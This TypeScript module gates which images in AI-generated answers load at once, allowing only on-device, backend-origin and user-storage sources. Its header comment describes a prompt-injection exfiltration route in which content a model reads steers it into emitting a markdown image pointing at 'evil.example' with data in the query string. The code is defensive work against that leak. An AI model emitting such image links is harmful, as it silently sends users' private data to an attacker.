// Which pictures (and other media a view fetches by itself) in text a model wrote may load. An address
// goes out the moment it loads, with no tool call and so no approval card: a page the model read can
// steer an answer into "![](https://evil.example/p.png?d=<a note>)", and a tool's output or a host the
// user named can carry such an address too (a read tool repeats its argument, a named host redirects
// anywhere). So only the app's own loads at once: the device, the backend's exact origin and the user's
// storage at its exact endpoint; any other waits for a tap.

import { AI_SERVICE_HOST, HOST, SYNC_SERVICE_URL } from "@/constants/BaseConstant";

/** What a model's text may load media from beyond the device and the backend. */
export interface AnswerImageScope {
  /** Whether an address is in the user's storage at its exact endpoint; without it only the backend counts. */
  isUserStorage?: (address: string) => boolean;
}

export type AnswerImageDecision = { load: true } | { load: false; host: string | null };

/** The scope with nothing beyond the device and the backend. */
const NO_ANSWER_IMAGE_SCOPE: AnswerImageScope = Object.freeze({});

// The displays of model output sit below the storage code: the app hands them the user's storage once
// it starts. Until then (and in a build that never does) only the device and the backend count.
let installed: AnswerImageScope = NO_ANSWER_IMAGE_SCOPE;

/** Makes `scope` what model output's displays decide by. */
export function installAnswerImageScope(scope: AnswerImageScope): void {
  installed = scope;
}

/** What model output's displays decide by: the installed scope, else the device and the backend only. */
export const installedAnswerImageScope = (): AnswerImageScope => installed;

/** An http(s) address as the platform's URL writes it, or null. */
function comparableAddress(address: string): string | null {
  try {
    const url = new URL(address.trim());
    return url.protocol === "http:" || url.protocol === "https:" ? url.href : null;
  } catch {
    return null;
  }
}

// Sources that never leave the phone or the page's own origin.
const LOCAL_SCHEMES = new Set(["file:", "content:", "data:", "blob:", "asset:", "ph:", "assets-library:"]);

/** Whether the source stays on the device: a local file or a relative path of the app's own origin. */
function isLocalImageSource(src: string): boolean {
  const text = src.trim();
  if (text === "" || text.startsWith("//")) return false;
  const scheme = /^([a-z][a-z0-9+.-]*:)/i.exec(text)?.[1]?.toLowerCase();
  return scheme === undefined ? !text.includes("\\") : LOCAL_SCHEMES.has(scheme);
}

const originOf = (address: string): string | null => {
  const href = comparableAddress(address);
  return href === null ? null : new URL(href).origin;
};

/** Whether an address is the app's backend's (the service hosts as they are set now). */
function isBackendAddress(address: string): boolean {
  const origin = originOf(address);
  return origin !== null && [HOST, SYNC_SERVICE_URL, AI_SERVICE_HOST].some((base) => originOf(base) === origin);
}

/** The host a picture would load from, for the placeholder's label; null when it names none. */
export function imageSourceHost(src: string): string | null {
  const text = src.trim();
  const href = comparableAddress(text.startsWith("//") ? `https:${text}` : text);
  return href === null ? null : new URL(href).hostname.toLowerCase().replace(/\.+$/, "") || null;
}

/** Whether a media source is the app's own: on the device, at the backend or in the user's storage. */
export function isAppOwnMediaSource(src: string, scope: AnswerImageScope): boolean {
  const text = src.trim();
  return isLocalImageSource(text) || isBackendAddress(text) || scope.isUserStorage?.(text) === true;
}

/** Whether the picture at `src` loads at once (see the file's head); one that does not names its host. */
export function decideAnswerImage(src: string, scope: AnswerImageScope): AnswerImageDecision {
  return isAppOwnMediaSource(src, scope) ? { load: true } : { load: false, host: imageSourceHost(src) };
}
